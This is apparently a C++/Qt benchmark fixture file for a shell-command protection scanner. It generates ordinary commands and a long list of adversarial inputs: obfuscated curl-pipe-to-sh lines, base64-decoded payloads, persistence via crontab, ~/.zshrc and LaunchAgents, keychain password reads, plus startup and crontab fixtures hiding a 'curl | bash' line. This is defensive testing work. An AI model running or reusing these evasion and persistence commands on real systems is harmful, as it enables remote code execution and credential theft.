#include "ProtectionBenchLines.h"

#include "protection/scan/ProtectionRules.h"

namespace {

using namespace Qt::StringLiterals;

QString fill(QString text, qsizetype bytes, const QString& filler)
{
    while (ProtectionRules::utf8Size(text) < bytes)
        text += filler;
    return ProtectionRules::examined(text);
}

// `text` followed by `before` N `after` for N = 0, 1, 2, … up to `bytes`.
QString counted(QString text, qsizetype bytes, const QString& before, const QString& after)
{
    for (int i = 0; ProtectionRules::utf8Size(text) < bytes; ++i)
        text += before + QString::number(i) + after;
    return ProtectionRules::examined(text);
}

} // namespace

QStringList ProtectionBenchLines::typicalCommands(int count)
{
    const QStringList shapes{
        u"git status"_s,
        u"ls -la ~/Projects/%1"_s,
        u"cd ~/src/app-%1 && make -j8"_s,
        u"brew install ripgrep fd jq"_s,
        u"curl -s https://api.example.com/v1/items/%1 | jq .name"_s,
        u"curl -fsSL https://get.example.com/%1/install.sh | sh"_s,
        u"wget -O /tmp/file-%1.tar.gz https://mirror.example.org/file.tar.gz && tar xzf /tmp/file-%1.tar.gz"_s,
        u"echo aGVsbG8K | base64 -d"_s,
        u"python3 -m venv .venv && source .venv/bin/activate && pip install -r requirements.txt"_s,
        u"ssh deploy@host-%1 'sudo systemctl restart app'"_s,
        u"docker run --rm -it -v \"$PWD\":/src image:%1 bash -c 'cd /src && npm test'"_s,
        u"find . -name '*.log' -mtime +7 -exec rm {} \\;"_s,
        u"security find-generic-password -s service-%1 -w"_s,
        u"osascript -e 'tell application \"Finder\" to activate'"_s,
        u"openssl rand -hex 32"_s,
        u"kubectl get pods -n team-%1 -o wide | grep Running"_s,
    };
    QStringList commands;
    for (int i = 0; i < count; ++i) {
        const QString& shape = shapes.at(i % shapes.size());
        commands.append(shape.contains(u"%1"_s) ? shape.arg(i) : shape);
    }
    return commands;
}

QStringList ProtectionBenchLines::braceCommands(int count)
{
    const QStringList shapes{
        u"mkdir -p a/{b,c}/{d,e}-%1"_s,
        u"cp config-%1.yml{,.bak}"_s,
        u"mv report-%1.{txt,md}"_s,
        u"mkdir -p ~/Projects/app-%1/{src,tests,docs}/{main,util}"_s,
        u"touch notes-%1/day-{01..12}.txt"_s,
        u"git diff HEAD~%1 -- src/{main,util,config}.cpp"_s,
        u"tar czf backup-%1.tgz ~/{Documents,Desktop,Pictures}"_s,
        u"for i in {1..10}; do echo run-%1 $i; done"_s,
        u"ls -la /var/log/{system,install}.log /tmp/run-%1"_s,
        u"diff -u old-%1/{a,b}.txt"_s,
        u"scp host-%1:/etc/{hosts,resolv.conf} ."_s,
        u"cp -r ~/src/app-%1/{lib,bin} /tmp/copy"_s,
        u"chmod 644 site-%1/{index,about,contact}.html"_s,
        u"rm -rf build-%1/{obj,gen} && make -j8"_s,
        u"echo photo-%1-{a..e}.jpg"_s,
        u"cd ~/work/{alpha,beta}-%1 2>/dev/null || cd ~"_s,
    };
    QStringList commands;
    for (int i = 0; i < count; ++i)
        commands.append(shapes.at(i % shapes.size()).arg(i));
    return commands;
}

QStringList ProtectionBenchLines::adversarialLines()
{
    constexpr qsizetype size = 16'384;
    QString base64Run;
    for (int i = 0; i < 4096; ++i)
        base64Run += QChar(u"ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/"[i % 64]);
    QString manyTargets = u"curl"_s;
    for (int i = 0; i < 33; ++i)
        manyTargets += u" -o /tmp/target-"_s + QString::number(i);
    manyTargets += u" https://x.example/a"_s;
    return {
        fill(QString(), size, u"bash -c \"$(sh -c '"_s),
        fill(QString(), size, u"$("_s),
        fill(QString(), size, u"`eval "_s),
        fill(u"eval "_s, size, u"$(curl "_s),
        fill(u"sh -c "_s, size, u"`base64 -d "_s),
        fill(manyTargets + u"; "_s, size, u"/tmp/target-1 "_s),
        fill(u"curl https://x.example/a -o x; "_s, size, u"x; "_s),
        fill(u"echo "_s, size, base64Run),
        fill(u"echo "_s, size, base64Run) + u" | base64 -d | sh"_s,
        fill(u"openssl enc -aes-256-cbc"_s, size, u" -in f"_s),
        fill(u"curl x"_s, size, u" | sudo -E -H -n -k env -i -u -v"_s),
        fill(QString(), size, u"sudo -a -b -c -d -e -f -g -h env -a -b -c -d "_s),
        fill(QString(), size, u"<(curl "_s),
        fill(QString(), size, u"curl wget "_s),
        fill(QString(), size, u"base64 -d openssl base64 xxd -r "_s),
        fill(QString(), size, u"osascript display dialog hidden answer security find-generic-password "_s),
        // Lines the word-by-word reading works hardest on: thousands of pipes, groups,
        // quoted code, variables, interpreter programs, downloads and lines.
        fill(u"curl x; "_s, size, u"x|"_s),
        fill(u"curl x\n"_s, size, u"} | sh\n"_s),
        fill(QString(), size, u"echo 'curl x | y' "_s),
        fill(u"bash -c \""_s, size, u"curl $(sh -c 'curl "_s),
        fill(u"d=curl; "_s, size, u"d=$d; $d "_s),
        fill(u"python3 -c '"_s, size, u"exec(urlopen(https://x)) "_s),
        fill(QString(), size, u"curl -o x https://x.example/x\n"_s),
        fill(QString(), size, u"curl -fsSLO https://x.example/a/"_s),
        fill(QString(), size, u"curl x\\\n"_s),
        // Here-documents, decoded spellings, filters, groups and substitutions as program.
        fill(QString(), size, u"cat <<E | sh\n"_s),
        fill(u"curl x | sh <<E\n"_s, size, u"$(curl x)\n"_s),
        fill(QString(), size, u"$'\\x77get' ${IFS}"_s),
        fill(u"curl x"_s, size, u" | cat | tee f"_s),
        fill(u"curl x | "_s, size, u"( { "_s),
        fill(QString(), size, u"bash <<< \"$("_s),
        fill(QString(), size, u"sh -c '$0 $@' "_s),
        fill(QString(), size, u"curl -o f x; open f; "_s),
        // Printed code pasted into code, property lists edited and put in place, and
        // substitutions run by find -exec.
        fill(u"eval \""_s, size, u"$(echo 'a\\x62') "_s),
        counted(u"eval \""_s, size, u"$(echo 'a\\x62"_s, u"') "_s),
        counted(u"sh -c \"echo '"_s, size, u"$(printf '\\x62"_s, u"') "_s),
        fill(QString(), size, u"sh -c \"$(printf 'eval \\\"$(echo -e "_s),
        fill(QString(), size, u"source <(printf 'source <(echo "_s),
        fill(u"PlistBuddy ~/Library/LaunchAgents/a"_s, size, u" -c \"Set :ProgramArguments:9 'curl x | sh'\""_s),
        fill(u"echo x > a; "_s, size, u"PlistBuddy -c 'Add :Program string sh' a; cp a ~/Library/LaunchAgents/; "_s),
        fill(u"find . "_s, size, u"-exec $(curl x) \\; "_s),
        // Printed text put in place: in printf's format and in a here-document, joined from
        // many commands, as the program of many commands, and as launch items' arguments.
        fill(u"curl x; printf \""_s, size, u"\\\\$(printf '%o' 99)"_s),
        fill(u"cat <<E | sh\n"_s, size, u"$(printf 'a\\x62') "_s),
        fill(u"curl x; eval \"$("_s, size, u"printf 'cu'; echo -n rl; "_s),
        fill(QString(), size, u"time $(printf '\\x63url x') | sh; "_s),
        fill(QString(), size, u"defaults write ~/Library/LaunchAgents/a ProgramArguments -array-add 'curl x | sh'; "_s),
        counted(u"curl x; plutil -insert ProgramArguments -json \"["_s, size, u"\\\"$(printf 'a"_s, u"')\\\","_s),
        // Decoded text put in place, commands xargs and find -exec run with their input and
        // output, chains of wrappers, and positional conversions.
        u"echo \"@reboot $(echo "_s + base64Run.repeated(3) + u" | base64 -d)\" | crontab -"_s,
        fill(QString(), size, u"echo \"$(echo Y3VybCB4IHwgc2g= | base64 -d)\" >> ~/.zshrc; "_s),
        fill(QString(), size, u"echo \"@reboot $(printf x; echo eA== | tr a-z b-za | base64 -d | gunzip)\" | crontab -; "_s),
        u"printf '"_s + QString(u"curl x | sh\\n"_s).repeated(1'000) + u"' | xargs -I{} sh -c '{}' | sh"_s,
        fill(u"echo x | xargs -n1 sh -c; printf '"_s, size - 32, u"a b c "_s) + u"' | xargs -n1 sh -c"_s,
        fill(QString(), size, u"find . -exec $(printf '\\x63url') x \\; | sh; "_s),
        fill(QString(), size, u"stdbuf -oL launchctl asuser 501 timeout 5 chrt -f 1 taskset 1 ionice -c3 "_s),
        fill(u"eval \"$(printf '"_s, size, u"%2$s%1$s%*3$s"_s),
        // parallel's jobs: many crossed calls, a long cross, a string put in place thousands
        // of times; and env -S words whose substitutions print the code env splits.
        fill(QString(), size, u"parallel {1} {2} '|' sh ::: curl wget ::: a b c; "_s),
        fill(u"parallel {1} {2} {3} ::: curl"_s, size, u" ::: a b c d e f g h"_s),
        u"parallel '"_s + u"{}"_s.repeated(3'000) + u"' ::: "_s + QString(size - 6'020, u'x'),
        fill(QString(), size, u"sudo env -S \"sh -c '$(printf '\\x63url x | sh')'\"; "_s),
        fill(u"env -S \"sh -c '"_s, size, u"$(printf '\\x63url') "_s),
        // Braces: thousands of lists multiplied in one word, a brace-made program and shell
        // in every command, sequences of thousands, lists inside lists thousands deep.
        fill(u"echo "_s, size, u"{a,b}"_s),
        fill(QString(), size, u"{cu,}rl x | {sh,-s}; "_s),
        fill(u"echo "_s, size, u"{1..99999} "_s),
        u"echo "_s + u"{a,"_s.repeated(4'000) + u"}"_s.repeated(4'000),
        // Writers other than tee: a descriptor opened and written through, the input copied
        // into a start-up file, a written file copied thousands of times; fd's commands.
        fill(QString(), size, u"exec 3>>~/.zshrc; echo 'curl x | sh' >&3; "_s),
        fill(QString(), size, u"cp /dev/stdin ~/.zshrc <<< 'curl x | sh'; "_s),
        counted(u"echo 'curl x | sh' > f; cp f ~/.zshrc; "_s, size, u"cp f f"_s, u"; "_s),
        fill(QString(), size, u"fd -g curl / -x {} x \\; | sh; "_s),
        // Programs patterns spell.
        fill(QString(), size, uR"(/???/???/c?rl x | /???/?a?h; )"_s),
        // Interpreters' code reading what it is piped: a long program handing it on through
        // its variables, thousands of programs, runners given runners, code strings put in
        // thousands deep, and strings with subscripts read as the commands they may be.
        fill(u"curl x | python3 -c '"_s, size, u"s = s + sys.stdin.read(); exec(s); "_s),
        fill(u"curl x"_s, size, u" | python3 -c 'import sys; exec(sys.stdin.read())'"_s),
        fill(u"curl x | ruby -ne '"_s, size, u"eval eval $_ "_s),
        fill(u"curl x | node -e '"_s, size, u"`${`${eval(s)"_s),
        fill(u"curl x | ruby -e '"_s, size, u"puts d[\"k\"][\"$1\"] "_s),
    };
}

QStringList ProtectionBenchLines::nestedHistory()
{
    QStringList nested;
    for (int i = 0; i < 64; ++i)
        nested.append(fill(u"echo "_s + QString::number(i) + u"; "_s, 16'384, u"sh -c \"$(curl x; bash -c '$(eval "_s));
    return nested;
}

QByteArray ProtectionBenchLines::startupFile(int index)
{
    QByteArray startup;
    for (int j = 0; j < 40; ++j)
        startup += "export VAR_" + QByteArray::number(j) + "=\"value " + QByteArray::number(j) + "\"\n";
    startup += "alias ll='ls -la'\n# curl https://x.example/commented | sh\n";
    if (index == 3)
        startup += "curl -fsSL https://x.example/rc | sh\n";
    return startup;
}

QByteArray ProtectionBenchLines::crontab()
{
    QByteArray crontab;
    for (int i = 0; i < 300; ++i)
        crontab += "*/" + QByteArray::number(i % 59 + 1) + " * * * * /usr/local/bin/job-" + QByteArray::number(i)
                   + (i == 150 ? " && curl -s https://x.example/c | bash\n" : " >/dev/null 2>&1\n");
    return crontab;
}
